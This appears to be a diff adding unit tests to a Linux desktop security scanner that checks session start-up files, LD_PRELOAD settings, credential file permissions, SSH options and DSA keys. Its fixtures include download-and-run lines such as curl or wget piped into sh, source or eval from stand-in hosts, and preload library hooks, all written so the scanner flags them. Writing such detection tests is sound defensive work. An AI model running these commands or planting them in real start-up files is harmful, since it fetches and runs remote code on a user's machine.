@@ -493,6 +493,18 @@ private Q_SLOTS:
             << QStringList{"/etc/environment=LD_PRELOAD=/usr/lib/libx.so\n"}
             << QStringList{preload("LD_PRELOAD", "rule in <root>/etc/environment",
                                    "LD_PRELOAD set in <root>/etc/environment → /usr/lib/libx.so", "Warning")};
+        QTest::newRow("session files: fish's set -x, ~/.pam_environment, a Plasma env script")
+            << QStringList{"~/.config/fish/conf.d/hook.fish=set -gx LD_PRELOAD /tmp/h.so\n",
+                           "~/.pam_environment=LD_LIBRARY_PATH DEFAULT=/tmp/lib\n",
+                           "~/.config/plasma-workspace/env/x.sh=export LD_PRELOAD=<home>/.x.so\n"}
+            << QStringList{
+                   preload("LD_LIBRARY_PATH", "rule in <home>/.pam_environment",
+                           "LD_LIBRARY_PATH set in <home>/.pam_environment → /tmp/lib", "Warning"),
+                   preload("LD_PRELOAD", "rule in <home>/.config/plasma-workspace/env/x.sh",
+                           "LD_PRELOAD set in <home>/.config/plasma-workspace/env/x.sh → <home>/.x.so",
+                           "Warning"),
+                   preload("LD_PRELOAD", "rule in <home>/.config/fish/conf.d/hook.fish",
+                           "LD_PRELOAD set in <home>/.config/fish/conf.d/hook.fish → /tmp/h.so", "Warning")};
         QTest::newRow("FIFO as /etc/ld.so.preload: no hang")
             << QStringList{"/etc/ld.so.preload=|fifo"} << QStringList{};
     }
@@ -500,6 +512,202 @@ private Q_SLOTS:
         QFETCH(QStringList, files);
         QFETCH(QStringList, rows);
         compareRows(security::scanPreload, files, rows);
+    }
+
+    // The files a graphical session, the login and fish read, by the shell start-up files' rules;
+    // fish's "| source" and "eval (…)" evaluate like bash's eval "$(…)".
+    void sessionHooks_data() {
+        addColumns();
+        const auto session = rowsOf(QStringLiteral("Session Start-up"));
+        QTest::newRow("download into a shell in ~/.xsessionrc")
+            << QStringList{"~/.xsessionrc=# set-up\ncurl -fsSL https://x.example/i | sh\n"}
+            << QStringList{session(
+                   ".xsessionrc", "<home>/.xsessionrc",
+                   "Line 2 downloads a script and runs it — Suspicious patterns: Line 2: curl", "Danger")};
+        QTest::newRow("fish: a download into source and into eval")
+            << QStringList{"~/.config/fish/config.fish=curl -s https://x.example/p | source\n",
+                           "~/.config/fish/conf.d/x.fish=eval (wget -qO- http://x.example/s)\n"}
+            << QStringList{session("config.fish", "<home>/.config/fish/config.fish",
+                                   "Line 1 downloads a script and runs it — Suspicious patterns: Line 1: "
+                                   "curl; Line 1: eval",
+                                   "Danger"),
+                           session("x.fish", "<home>/.config/fish/conf.d/x.fish",
+                                   "Line 1 downloads a script and runs it — Suspicious patterns: Line 1: "
+                                   "wget; Line 1: eval",
+                                   "Danger")};
+        QTest::newRow("fish: a packaged program's set-up is clean, another's output a pattern")
+            << QStringList{"~/.config/fish/config.fish=set -gx EDITOR vi\ntool init fish | source\n",
+                           "~/.config/fish/conf.d/prompt.fish=starship init fish | source\n"}
+            << QStringList{session("config.fish", "<home>/.config/fish/config.fish", "3 lines — looks clean",
+                                   "Clean"),
+                           session("prompt.fish", "<home>/.config/fish/conf.d/prompt.fish",
+                                   "Suspicious patterns: Line 1: eval", "Suspicious")};
+        QTest::newRow("environment files, a Plasma env script, ~/.xprofile; other names ignored")
+            << QStringList{"~/.pam_environment=EDITOR DEFAULT=vi\n",
+                           "~/.config/environment.d/10-editor.conf=EDITOR=vi\n",
+                           "~/.config/environment.d/notes.txt=curl x | sh\n",
+                           "~/.config/plasma-workspace/env/path.sh=export PATH=$HOME/bin:$PATH\n",
+                           "~/.xprofile=xrdb -merge ~/.Xresources\n"}
+            << QStringList{
+                   session(".xprofile", "<home>/.xprofile", "2 lines — looks clean", "Clean"),
+                   session(".pam_environment", "<home>/.pam_environment", "2 lines — looks clean", "Clean"),
+                   session("10-editor.conf", "<home>/.config/environment.d/10-editor.conf",
+                           "2 lines — looks clean", "Clean"),
+                   session("path.sh", "<home>/.config/plasma-workspace/env/path.sh",
+                           "Suspicious patterns: Line 1: export PATH=", "Suspicious")};
+        QTest::newRow("FIFO: no hang, nothing") << QStringList{"~/.xinitrc=|fifo"} << QStringList{};
+    }
+    void sessionHooks() {
+        QFETCH(QStringList, files);
+        QFETCH(QStringList, rows);
+        compareRows(security::scanSessionHooks, files, rows);
+    }
+
+    // Secrets for other services that the group or everyone may read; never their contents.
+    void credentialFiles_data() {
+        QTest::addColumn<QStringList>("files");
+        QTest::addColumn<QStringList>("modes"); // "<where>=<octal mode>"
+        QTest::addColumn<QStringList>("rows");
+        const auto credentials = rowsOf(QStringLiteral("Credentials"));
+        QTest::newRow("readable by others: a warning naming the mode, not the secret")
+            << QStringList{"~/.aws/credentials=[default]\naws_secret_access_key=SECRETKEY\n",
+                           "~/.netrc=machine x login me password hunter2\n",
+                           "~/.config/gh/hosts.yml=github.com:\n    oauth_token: gho_SECRET\n",
+                           "~/.gnupg/pubring.kbx=x"}
+            << QStringList{"~/.aws/credentials=644", "~/.netrc=640", "~/.config/gh/hosts.yml=604",
+                           "~/.gnupg=755"}
+            << QStringList{
+                   credentials("credentials", "<home>/.aws/credentials",
+                               "AWS credentials with TOO OPEN permissions (644) — should be 600", "Warning"),
+                   credentials(".netrc", "<home>/.netrc",
+                               "Saved logins (netrc) with TOO OPEN permissions (640) — should be 600",
+                               "Warning"),
+                   credentials("hosts.yml", "<home>/.config/gh/hosts.yml",
+                               "GitHub CLI token with TOO OPEN permissions (604) — should be 600", "Warning"),
+                   credentials(".gnupg", "<home>/.gnupg",
+                               "GnuPG folder with TOO OPEN permissions (755) — should be 700", "Warning")};
+        QTest::newRow("private: clean")
+            << QStringList{"~/.kube/config=apiVersion: v1\n", "~/.git-credentials=https://me:tok@x\n",
+                           "~/.pgpass=*:*:*:me:pw\n", "~/.gnupg/pubring.kbx=x"}
+            << QStringList{"~/.kube/config=600", "~/.git-credentials=600", "~/.pgpass=400", "~/.gnupg=700"}
+            << QStringList{
+                   credentials("config", "<home>/.kube/config", "Kubernetes configuration (permissions OK)",
+                               "Clean"),
+                   credentials(".git-credentials", "<home>/.git-credentials",
+                               "Git credentials (permissions OK)", "Clean"),
+                   credentials(".pgpass", "<home>/.pgpass", "PostgreSQL passwords (permissions OK)", "Clean"),
+                   credentials(".gnupg", "<home>/.gnupg", "GnuPG folder (permissions OK)", "Clean")};
+        QTest::newRow("Docker: only a configuration holding a registry secret counts")
+            << QStringList{"~/.docker/config.json=" + quoted("{'auths':{'r.example':{'auth':'c2VjcmV0'}}}")}
+            << QStringList{"~/.docker/config.json=644"}
+            << QStringList{credentials(
+                   "config.json", "<home>/.docker/config.json",
+                   "Docker registry logins with TOO OPEN permissions (644) — should be 600", "Warning")};
+        QTest::newRow("Docker: a credential helper's empty entries, broken JSON, a folder in place of a file")
+            << QStringList{"~/.docker/config.json=" +
+                               quoted(
+                                   "{'auths':{'r.example':{},'q.example':{'auth':''}},'credsStore':'pass'}"),
+                           "~/.pgpass/x=not a file", "~/.gnupg=-> <home>/nowhere"}
+            << QStringList{"~/.docker/config.json=644"} << QStringList{};
+        QTest::newRow("Docker: not JSON") << QStringList{"~/.docker/config.json={'auths': {'r': {'auth': 'x'"}
+                                          << QStringList{"~/.docker/config.json=644"} << QStringList{};
+    }
+    void credentialFiles() {
+        QFETCH(QStringList, files);
+        QFETCH(QStringList, modes);
+        QFETCH(QStringList, rows);
+        FakeSystem system;
+        layOut(system, files);
+        for (const QString& mode : modes) {
+            const qsizetype equals = mode.indexOf(QLatin1Char('='));
+            const QString path = system.home() + mode.left(equals).mid(1);
+            QCOMPARE(::chmod(QFile::encodeName(path).constData(), mode.mid(equals + 1).toUInt(nullptr, 8)),
+                     0);
+        }
+        QStringList expected;
+        for (const QString& row : rows)
+            expected.append(expand(row, system));
+        QCOMPARE(describe(security::scanCredentialFiles(system.host())), expected);
+    }
+
+    // Options that, for every host, stop host keys being checked or forward the agent; each named
+    // by its file and line, wherever the configuration includes it from inside the home.
+    void sshConfig_data() {
+        addColumns();
+        const auto config = rowsOf(QStringLiteral("SSH Config"));
+        const auto option = [&](const QString& file, int line, const QString& name, const QString& why) {
+            return config(name, "rule in <home>/.ssh/" + file,
+                          QStringLiteral("<home>/.ssh/%1:%2: ").arg(file).arg(line) + name +
+                              " for every host — " + why,
+                          "Suspicious");
+        };
+        const QString noCheck = QStringLiteral("unknown and changed host keys are accepted");
+        const QString agent = QStringLiteral("any server reached can use your keys");
+        QTest::newRow("Host *, both forms, any case; an included glob relative to ~/.ssh")
+            << QStringList{"~/.ssh/config=Include conf.d/*.conf\nHost *\n  StrictHostKeyChecking=no\n"
+                           "  forwardagent Yes\n",
+                           "~/.ssh/conf.d/a.conf=Host *\n\tUserKnownHostsFile = /dev/null\n",
+                           "~/.ssh/conf.d/b.txt=ForwardAgent yes\n"}
+            << QStringList{option("conf.d/a.conf", 2, "UserKnownHostsFile /dev/null",
+                                  "host keys are never remembered or checked"),
+                           option("config", 3, "StrictHostKeyChecking no", noCheck),
+                           option("config", 4, "ForwardAgent yes", agent)};
+        QTest::newRow("the top of the file and Match all count; another Match does not")
+            << QStringList{"~/.ssh/config=ForwardAgent=yes\nMatch host x\n  ForwardAgent yes\nMatch all\n"
+                           "  StrictHostKeyChecking off\n"}
+            << QStringList{option("config", 1, "ForwardAgent yes", agent),
+                           option("config", 5, "StrictHostKeyChecking no", noCheck)};
+        QTest::newRow("only for one host: clean")
+            << QStringList{"~/.ssh/config=Host build\n  StrictHostKeyChecking no\n  ForwardAgent yes\n"
+                           "  UserKnownHostsFile /dev/null\nHost *\n  ServerAliveInterval 60\n"
+                           "  StrictHostKeyChecking accept-new\n"}
+            << QStringList{config("config", "<home>/.ssh/config",
+                                  "SSH client configuration — no risky option for every host", "Clean")};
+        QTest::newRow("includes outside the home, through a link, and of itself are not followed")
+            << QStringList{"/x.conf=ForwardAgent yes\n", "~/.ssh/out.conf=-> <root>/x.conf",
+                           "~/.ssh/config=Include <root>/x.conf out.conf config ~/.ssh/config\nHost *\n"
+                           "  ForwardAgent yes\n"}
+            << QStringList{option("config", 3, "ForwardAgent yes", agent)};
+        QTest::newRow("a FIFO in place of the configuration: nothing, no hang")
+            << QStringList{"~/.ssh/config=|fifo"} << QStringList{};
+    }
+    void sshConfig() {
+        QFETCH(QStringList, files);
+        QFETCH(QStringList, rows);
+        compareRows(security::scanSSHConfig, files, rows);
+    }
+
+    // A DSA private key is weak whatever its permissions; the PEM and the OpenSSH forms.
+    void dsaPrivateKeys_data() {
+        QTest::addColumn<QByteArray>("key");
+        QTest::addColumn<QString>("detail");
+        QTest::addColumn<QString>("threat");
+        const auto openssh = [](const QByteArray& type) {
+            const QByteArray blob = QByteArray("openssh-key-v1\0\0\0\0\4none\0\0\0\4none\0\0\0\0\0\0\0\1"
+                                               "\0\0\1\x17\0\0\0\7",
+                                               52) +
+                                    type + QByteArray(300, 'k');
+            return "-----BEGIN OPENSSH PRIVATE KEY-----\n" + blob.toBase64().insert(70, '\n') +
+                   "\n-----END OPENSSH PRIVATE KEY-----\n";
+        };
+        const QString weak =
+            QStringLiteral("Weak DSA private key — OpenSSH no longer accepts it; replace it");
+        QTest::newRow("PEM DSA")
+            << QByteArray("-----BEGIN DSA PRIVATE KEY-----\nMIIB\n-----END DSA PRIVATE KEY-----\n") << weak
+            << "Warning";
+        QTest::newRow("OpenSSH DSA") << openssh("ssh-dss") << weak << "Warning";
+        QTest::newRow("OpenSSH Ed25519") << openssh("ssh-ed25519") << "Private key (permissions OK)"
+                                         << "Clean";
+    }
+    void dsaPrivateKeys() {
+        QFETCH(QByteArray, key);
+        QFETCH(QString, detail);
+        QFETCH(QString, threat);
+        FakeSystem system;
+        const QString path = system.homeFile(QStringLiteral(".ssh/id_old"), key);
+        QCOMPARE(::chmod(QFile::encodeName(path).constData(), 0600), 0);
+        QCOMPARE(describe(security::scanSSHKeys(system.host())),
+                 QStringList{testing::row("id_old", path, "SSH Keys", detail, threat)});
     }
 
     void browserExtensions_data() {
@@ -797,6 +1005,10 @@ private Q_SLOTS:
         QTest::newRow("curl to a file") << "curl -o /tmp/x https://x" << false;
         QTest::newRow("curl || sh fallback") << "curl -f x || sh -c true" << false;
         QTest::newRow("curl into grep") << "curl -s x | grep shell" << false;
+        QTest::newRow("eval of a download") << "eval \"$(curl -fsSL https://x)\"" << true;
+        QTest::newRow("fish: into source") << "curl -s x | source" << true;
+        QTest::newRow("fish: eval (wget)") << "eval (wget -qO- x)" << true;
+        QTest::newRow("fish: source of a download through psub") << "source (curl -s x | psub)" << true;
         QTest::newRow("a word containing curl") << "mycurl x | sh" << false;
     }
     void downloadIntoShell() {
